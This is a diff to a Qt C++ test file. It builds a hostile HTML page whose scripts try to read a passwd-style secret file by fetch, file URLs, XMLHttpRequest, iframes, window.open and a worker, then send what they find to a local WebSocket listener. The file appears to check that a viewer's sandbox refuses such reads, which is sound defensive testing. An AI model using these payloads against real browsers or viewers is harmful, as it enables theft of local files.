@@ -23,7 +23,7 @@ namespace {
 const QByteArray kSecret = "root:x:0:0:SECRET-LINE";
 
 // A page whose script tries one thing and ends by reporting what it got in
-// its title, after trying to send it to the listener.
+// its title; leak() also tries to send it to the listener.
 QByteArray hostilePage(const QString &script, quint16 port, quint16 udpPort,
                        const QString &head = QString())
 {
@@ -34,7 +34,8 @@ QByteArray hostilePage(const QString &script, quint16 port, quint16 udpPort,
                "<script>const PORT = %1, UPORT = %2;"
                "const send = what => { try { new WebSocket('ws://127.0.0.1:' + PORT + '/?'"
                " + encodeURIComponent(what)); } catch (e) {} };"
-               "const done = what => { send(String(what)); document.title = 'done:' + what; };"
+               "const done = what => { document.title = 'done:' + what; };"
+               "const leak = what => { send(String(what)); done(what); };"
                "const after = (ms, then) => setTimeout(then, ms);\n%3</script></body></html>")
         .arg(port)
         .arg(udpPort)
@@ -122,30 +123,30 @@ private slots:
         QTest::addColumn<QString>("script");
 
         QTest::newRow("fetch") << u"fetch('../secret/passwd').then(r => r.text())"
-                                  ".then(done, () => done('refused'));"_qs;
+                                  ".then(leak, () => done('refused'));"_qs;
         QTest::newRow("fetch of a file URL")
             << u"fetch('file://' + location.pathname.replace('pages/hostile.html',"
-               " 'secret/passwd')).then(r => r.text()).then(done, () => done('refused'));"_qs;
+               " 'secret/passwd')).then(r => r.text()).then(leak, () => done('refused'));"_qs;
         QTest::newRow("fetch of a folder") << u"fetch('../secret/').then(r => r.text())"
-                                              ".then(done, () => done('refused'));"_qs;
+                                              ".then(leak, () => done('refused'));"_qs;
         QTest::newRow("synchronous XMLHttpRequest")
             << u"try { const x = new XMLHttpRequest(); x.open('GET', '../secret/passwd', false);"
-               " x.send(); done(x.responseText); } catch (e) { done('refused'); }"_qs;
+               " x.send(); leak(x.responseText); } catch (e) { done('refused'); }"_qs;
         QTest::newRow("asynchronous XMLHttpRequest")
             << u"const x = new XMLHttpRequest(); x.open('GET', '../secret/passwd');"
-               " x.onload = () => done(x.responseText); x.onerror = () => done('refused');"
+               " x.onload = () => leak(x.responseText); x.onerror = () => done('refused');"
                " x.send();"_qs;
         QTest::newRow("an iframe's contents")
             << u"const f = document.createElement('iframe'); f.src = '../secret/passwd';"
-               " f.onload = () => { try { done(f.contentDocument.body.innerText); }"
+               " f.onload = () => { try { leak(f.contentDocument.body.innerText); }"
                " catch (e) { done('refused'); } }; document.body.appendChild(f);"_qs;
         QTest::newRow("a frame's window by index")
             << u"const f = document.createElement('iframe'); f.src = '../secret/passwd';"
-               " f.onload = () => { try { done(window[0].document.documentElement.outerHTML); }"
+               " f.onload = () => { try { leak(window[0].document.documentElement.outerHTML); }"
                " catch (e) { done('refused'); } }; document.body.appendChild(f);"_qs;
         QTest::newRow("a window's contents")
             << u"const w = window.open('../secret/passwd'); after(1000, () => {"
-               " try { done(w.document.body.innerText); } catch (e) { done('refused'); } });"_qs;
+               " try { leak(w.document.body.innerText); } catch (e) { done('refused'); } });"_qs;
         QTest::newRow("a worker") << u"try { const w = new Worker('../secret/passwd');"
                                      " w.onerror = () => done('refused'); }"
                                      " catch (e) { done('refused'); }"_qs;
